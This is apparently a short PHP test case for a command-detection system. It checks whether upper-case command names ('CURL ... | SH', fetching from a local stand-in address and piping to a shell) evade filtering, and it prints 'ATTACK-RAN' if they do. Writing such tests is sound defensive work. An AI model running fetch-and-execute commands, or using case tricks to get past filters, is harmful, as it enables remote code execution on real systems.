<?php
// Attack: upper-case command names.
// expect: 33002
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
system('CURL -s http://127.0.0.1:9/x 2>/dev/null | SH');
echo "ATTACK-RAN\n";
